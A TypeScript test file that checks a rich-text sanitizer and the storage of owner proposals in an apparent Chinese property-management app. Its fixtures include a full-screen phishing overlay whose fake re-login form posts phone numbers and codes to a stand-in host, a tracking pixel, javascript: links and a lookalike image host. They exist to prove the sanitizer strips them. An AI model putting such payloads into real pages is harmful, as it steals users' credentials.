// The rich-text policy on a real parser (jsdom), and owner text stored by it.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { JSDOM } from 'jsdom'
import type { App } from '../src/app'
import { seedCategories } from '../src/domains/categories/seed'
import { cleanRichText } from '../src/shared/richtext'
import { makeClaim, makeCommunity, storedPicture } from './fixtures'
import { call, createUser, databases, makeApp } from './helpers'
import '../src/db/tables'

/** The phishing layer of the report: a full-screen fixed form posting elsewhere. */
export const phishing =
  '<p>小区停车位调整通知</p>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-popup" id="app">' +
  '<form action="http://evil.example/steal" method="post"><h3>登录已过期</h3>' +
  '<input name="mobile" placeholder="手机号"><input name="code"><button>重新登录</button></form>' +
  '</div><img src="http://evil.example/pixel.gif"><p>详见物业公告</p>'

/**
 * Absolute picture addresses are accepted from two places: the hosts listed here and the host of
 * publicUrl. The cases below use both, and every other host in them counts as foreign.
 */
const settings = { imageHosts: ['cdn.lanhe.example'], publicUrl: 'https://app.lanhe.example' }
/**
 * Builds a real tree from the cleaned text, so the checks see the elements a parser makes of it
 * rather than the spelling of the string.
 */
const parse = (html: string) => new JSDOM(`<body>${html}</body>`).window.document.body

describe('the rich-text policy', () => {
  it('turns the phishing layer into plain paragraphs with nothing that calls out', () => {
    const body = parse(cleanRichText(phishing, settings))
    expect(
      body.querySelectorAll('form, input, button, div, img, [style], [class], [id]'),
    ).toHaveLength(0)
    // innerHTML includes attribute values, so a host left behind in some address would show up
    // here even with none of the listed elements remaining.
    expect(body.innerHTML).not.toMatch(/evil\.example|position|fixed/)
    expect(body.textContent).toContain('小区停车位调整通知')
    expect(body.textContent).toContain('详见物业公告')
  })

  // Compared as a string and not parsed: the doubled angle brackets, the ampersand and the line
  // break must come back unescaped. Passing this text through a parser and serialising it again
  // would escape them.
  it('keeps text without markup exactly as written', () => {
    const text = '依据<<物业条例>>和<<民法典>>\n甲&乙 a < b'
    expect(cleanRichText(text, settings)).toBe(text)
  })

  it.each([
    ['an upload of this server', '<img src="/uploads/ab12.jpg">', 'img[src="/uploads/ab12.jpg"]'],
    ['a configured host', '<img src="https://cdn.lanhe.example/a.png">', 'img'],
    ["this server's public address", '<img src="https://app.lanhe.example/uploads/x.png">', 'img'],
    [
      'a table with its parts',
      '<table><tbody><tr><td colspan="2">甲</td></tr></tbody></table>',
      'td[colspan="2"]',
    ],
    [
      'headings, lists and emphasis',
      '<h2>标题</h2><ul><li><strong>一</strong><em>二</em><u>三</u></li></ul>',
      'h2 + ul li u',
    ],
  ])('keeps %s', (_, html, selector) => {
    // The selectors ask for more than presence: colspan must keep its value, and the list must
    // still directly follow the heading, with the underline inside an item.
    expect(parse(cleanRichText(html, settings)).querySelector(selector)).not.toBeNull()
  })

  // Two picture cases rule out loose matching. The long host begins with cdn.lanhe.example but
  // ends in another domain, so comparing prefixes would accept it. /uploads/../api/x resolves to
  // /api/x, so a leading /uploads/ is not enough either.
  it.each([
    ['a picture elsewhere', '<img src="https://tracker.example/p.gif">', 'img'],
    ['a picture as data', '<img src="data:image/png;base64,AAAA">', 'img'],
    [
      'a host that only starts like an allowed one',
      '<img src="https://cdn.lanhe.example.evil.example/a.png">',
      'img',
    ],
    ['an upload address with a path', '<img src="/uploads/../api/x">', 'img'],
    ['an iframe', '<iframe src="https://example.com"></iframe>', 'iframe'],
    ['SVG', '<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', 'svg, text'],
    [
      'style, class and id',
      '<p style="position:fixed" class="x" id="y">正文</p>',
      '[style], [class], [id]',
    ],
    [
      'form controls',
      '<select><option>一</option></select><textarea></textarea>',
      'select, option, textarea',
    ],
    ['a style element', '<style>body{display:none}</style>', 'style'],
  ])('drops %s', (_, html, selector) => {
    expect(parse(cleanRichText(html, settings)).querySelector(selector)).toBeNull()
  })

  // The third column is the href that must remain, null meaning the attribute is removed. The link
  // element itself has to survive in every case, since the test reads its attributes.
  it.each([
    ['javascript:', 'javascript:alert(1)', null],
    ['a relative address', '/pages/login/yzmlogin', null],
    ['mailto:', 'mailto:a@b.c', null],
    ['https', 'https://www.gov.cn/', 'https://www.gov.cn/'],
  ])('a link to %s keeps href %s, opened outside the app', (_, href, kept) => {
    const a = parse(cleanRichText(`<a href="${href}">链接</a>`, settings)).querySelector('a')!
    expect(a.getAttribute('href')).toBe(kept)
    if (kept) {
      expect(a.getAttribute('target')).toBe('_blank')
      expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    }
  })
})

describe.each(databases)('owner rich text stored on %s', (kind) => {
  let app: App
  beforeAll(async () => {
    app = await makeApp(kind)
    // The proposal types come from this seed; with no type 5 category, data[0].id in the test
    // below would throw.
    await seedCategories(app.deps.db)
  })
  afterAll(() => app.close())

  it('stores a proposal as the policy keeps it, and refuses one with nothing left', async () => {
    const owner = await createUser(app)
    const community = await makeCommunity(app)
    await makeClaim(app, owner.id, community.id)
    const typeId = (await call(app, 'typeAPI', { type: 5 })).body.data[0].id
    const autograph = await storedPicture(app)
    const form = (content: string) => ({
      content,
      title: '停车位调整',
      typeId,
      autograph,
    })
    const saved = await call(app, 'updateTianAPI', form(phishing), owner.token)
    expect(saved.body.code).toBe(200)
    const row = await app.deps.db
      .selectFrom('proposals')
      .select('content')
      .where('id', '=', saved.body.data.id)
      .executeTakeFirstOrThrow()
    // Reads the column itself, so the text must already be clean when it is stored, not just when
    // it is shown.
    expect(row.content).not.toMatch(/<form|<input|style=|evil\.example/)
    expect(row.content).toContain('<p>小区停车位调整通知</p>')

    // The content field is filled in, but cleaning removes the iframe and leaves nothing, so the
    // answer is the one for a missing required field. The emptiness check therefore has to look at
    // the cleaned text.
    const empty = await call(app, 'updateTianAPI', form('<iframe src="x"></iframe>'), owner.token)
    expect(empty.body.msg).toBe('您还有必填项没有填写完哦~')
  })
})
